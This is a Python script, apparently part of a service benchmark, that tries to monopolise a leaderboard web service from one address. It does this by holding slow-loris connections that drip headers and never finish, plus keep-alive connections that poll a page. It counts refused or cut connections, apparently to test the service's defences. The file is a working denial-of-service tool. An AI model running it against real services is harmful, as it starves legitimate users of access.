#!/usr/bin/env python3
"""One address that tries to take the leaderboard service for itself, for bench/service.sh.

From one local address it keeps SLOW connections open that send a request's headers a
line at a time, one line every few seconds and never the end (slow-loris), and HOGS
polite keep-alive connections that each ask for a page every few seconds and keep the
connection for the rest of the run. Closed or refused connections are opened again after
a second. Runs for SECONDS, then prints how many connections it held and how many the
service refused or cut.

Usage: hoard.py HOST PORT FROM_ADDRESS SLOW HOGS SECONDS
"""
import asyncio
import sys
import time

HOST, PORT, FROM = sys.argv[1], int(sys.argv[2]), sys.argv[3]
SLOW, HOGS, SECONDS = int(sys.argv[4]), int(sys.argv[5]), float(sys.argv[6])
LINE_EVERY = 4.0
PAGE_EVERY = 4.0
stats = {"opened": 0, "cut": 0, "pages": 0}


async def connect():
    reader, writer = await asyncio.open_connection(HOST, PORT, local_addr=(FROM, 0))
    stats["opened"] += 1
    return reader, writer


async def slow(end):
    while time.monotonic() < end:
        try:
            reader, writer = await connect()
            writer.write(b"GET /index.php?leaderboard=1 HTTP/1.1\r\nHost: talom\r\n")
            await writer.drain()
            line = 0
            while time.monotonic() < end:
                # Cut off (or refused) when the service closes: reading then ends.
                try:
                    data = await asyncio.wait_for(reader.read(4096), LINE_EVERY)
                    if not data:
                        break
                except asyncio.TimeoutError:
                    pass
                writer.write(b"X-Slow-%d: x\r\n" % line)
                await writer.drain()
                line += 1
            writer.close()
        except (OSError, ConnectionError):
            pass
        stats["cut"] += 1
        await asyncio.sleep(1)


async def hog(end):
    while time.monotonic() < end:
        try:
            reader, writer = await connect()
            while time.monotonic() < end:
                writer.write(b"GET /index.php?leaderboard=1 HTTP/1.1\r\nHost: talom\r\n\r\n")
                await writer.drain()
                head = await asyncio.wait_for(reader.readuntil(b"\r\n\r\n"), 10)
                length = 0
                for header in head.split(b"\r\n"):
                    if header.lower().startswith(b"content-length:"):
                        length = int(header.split(b":")[1])
                await reader.readexactly(length)
                stats["pages"] += 1
                if b"Connection: close" in head:
                    break
                await asyncio.sleep(PAGE_EVERY)
            writer.close()
        except (OSError, ConnectionError, asyncio.IncompleteReadError, asyncio.TimeoutError,
                asyncio.LimitOverrunError):
            pass
        stats["cut"] += 1
        await asyncio.sleep(1)


async def main():
    end = time.monotonic() + SECONDS
    tasks = [slow(end) for _ in range(SLOW)] + [hog(end) for _ in range(HOGS)]
    await asyncio.gather(*tasks)
    print(f"opened {stats['opened']} connections, {stats['cut']} refused or cut, {stats['pages']} pages read")


asyncio.run(main())
